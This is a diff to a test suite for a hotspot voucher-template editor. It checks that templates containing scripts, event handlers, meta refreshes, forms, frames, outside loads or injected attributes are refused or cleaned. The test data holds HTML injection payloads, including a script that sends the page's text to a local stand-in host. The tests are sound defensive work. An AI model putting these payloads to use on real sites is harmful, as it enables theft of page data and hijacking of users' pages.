@@ -476,26 +476,74 @@ describe('voucher template', () => {
     expect((await call('GET', path('template'))).json().source).toBe('database');
   });
 
+  // Templates copied from forums: whatever would run, post, load or move the page is refused.
   it.each([
-    ['a refresh', '<meta http-equiv="refresh" content="0;url=https://ailleurs.example">'],
-    ['a refresh in capitals, unquoted', '<META HTTP-EQUIV=Refresh CONTENT="0">'],
-    ['an encoded refresh', '<meta content="0" http-equiv="&#114;efresh">'],
+    [
+      'a script',
+      "<script>new Image().src='http://127.0.0.1:9/?'+document.body.innerText</script>",
+      '<script>',
+    ],
+    ['an event handler', '<img src="" onerror="fetch(1)">', 'attribut onerror'],
+    [
+      'a refresh',
+      '<meta http-equiv="refresh" content="0;url=https://ailleurs.example">',
+      '<meta http-equiv>',
+    ],
+    [
+      'a refresh in capitals, unquoted',
+      '<META HTTP-EQUIV=Refresh CONTENT="0">',
+      '<meta http-equiv>',
+    ],
+    ['an encoded refresh', '<meta content="0" http-equiv="&#114;efresh">', '<meta http-equiv>'],
+    [
+      'a quoted ">" before the refresh',
+      '<meta name=">" http-equiv="refresh" content="0">',
+      '<meta http-equiv>',
+    ],
     [
       'a refresh split by a tag',
       '<meta <?php if ($template_type == \'thermal\'): ?><?php endif; ?>http-equiv="refresh" content="0">',
+      '<meta http-equiv>',
     ],
-  ])('refuses a template that would move the page elsewhere: %s', async (_label, content) => {
+    [
+      'a tag named by a value',
+      '<<?= $router_name ?> http-equiv="refresh" content="0">',
+      'balise nommée par une variable',
+    ],
+    ['a base', '<base href="http://127.0.0.1:9/">', '<base>'],
+    ['a form', '<form action="http://127.0.0.1:9/"><b>x</b></form>', '<form>'],
+    ['a frame', '<iframe srcdoc="<script>1</script>"></iframe>', '<iframe>'],
+    ['an object', '<object data="x.swf"></object>', '<object>'],
+    ['an outside image', '<img src="http://127.0.0.1:9/pixel.gif">', 'image extérieure'],
+    [
+      'a style that loads',
+      '<div style="background:u\\72l(http://127.0.0.1:9/)">x</div>',
+      'url(http://127.0.0.1:9/)',
+    ],
+    ['a style sheet import', '<style>@import "http://127.0.0.1:9/a.css";</style>', '@import'],
+    ['an SVG script', '<svg><script>1</script></svg>', '<svg>'],
+    ['a link', '<a href="javascript:alert(1)">x</a>', '<a>'],
+    [
+      'only in one format',
+      "<?php if ($template_type == 'small'): ?><script>1</script><?php endif; ?>",
+      '<script>',
+    ],
+  ])('refuses a hostile template, saying what: %s', async (_label, content, what) => {
+    const before = (await call('GET', path('template'))).json().content;
     const refused = await call('PUT', path('template'), { template_content: content });
     expect(refused.statusCode).toBe(422);
-    expect(refused.json().message).toBe(
-      'Le modèle ne peut pas contenir de balise <meta http-equiv> (comme une redirection « refresh ») : elle ferait quitter la page des tickets.',
+    expect(refused.json().message).toBe(`Le modèle contient un élément interdit : ${what}.`);
+    expect((await call('GET', path('template'))).json().content).toBe(before);
+  });
+
+  it('keeps what a ticket layout is made of', async () => {
+    const layout =
+      '<meta name="viewport" content="width=device-width"><style>.t{color:#123}</style>' +
+      '<table class="t" style="width:100%"><tr><td colspan="2"><b><?= $username ?></b></td></tr></table>' +
+      '<img class="qr" src="<?= $qr_code ?>" alt="QR">';
+    expect((await call('PUT', path('template'), { template_content: layout })).statusCode).toBe(
+      200,
     );
-    expect((await call('GET', path('template'))).json().content).not.toMatch(/http-equiv/i);
-    // An ordinary meta tag is the operator's to keep.
-    expect(
-      (await call('PUT', path('template'), { template_content: '<meta name="x" content="1">' }))
-        .statusCode,
-    ).toBe(200);
   });
 
   it('previews the default layouts with a login QR code in each format', async () => {
@@ -570,7 +618,7 @@ describe('voucher template', () => {
     expect(templated.page.headers.get('cache-control')).toBe('no-store');
     expect(templated.html).toContain(`Lot ${comment} · 1 ticket(s)`);
     expect(templated.html).toContain(
-      '[default] &lt;script&gt;x&lt;/script&gt; &lt;b&gt;T1&lt;/b&gt;/p&quot;w Jour 1d 500 XOF</div>',
+      '[default] &lt;script&gt;x&lt;/script&gt; &lt;b&gt;T1&lt;/b&gt;/p"w Jour 1d 500 XOF</div>',
     );
     expect(templated.html).not.toMatch(/THERMIQUE|<script>|<b>T1/);
     expect(templated.html).not.toContain('Profil :');
@@ -578,6 +626,21 @@ describe('voucher template', () => {
     const builtIn = await printPage('R6');
     expect(builtIn.html).toContain('Profil : Jour');
     expect(builtIn.html).not.toContain('[default]');
+
+    // Values make no tag and no attribute, and a template stored before the save check ran is
+    // cleaned on the page all the same.
+    v7.menu('/ip/hotspot/user').add({ name: 'a onclick=steal()', profile: 'Jour', comment });
+    server.ctx.db.prepare('UPDATE routers SET name = ? WHERE id = ?').run('meta', ids.R7);
+    server.ctx.db
+      .prepare('UPDATE router_templates SET content = ? WHERE router_id = ?')
+      .run(
+        '<<?= $router_name ?> http-equiv="refresh" content="0;url=http://127.0.0.1:9/">' +
+          '<div class=<?= $username ?>>x</div><script>steal()</script>',
+        ids.R7,
+      );
+    const hostile = (await printPage('R7')).html;
+    expect(hostile).toContain('<div class="a onclick=steal()">x</div>');
+    expect(hostile).not.toMatch(/refresh|<script|"\s+onclick|127\.0\.0\.1:9/i);
 
     // A template stored before the language refused what it holds is not printed half-way.
     server.ctx.db
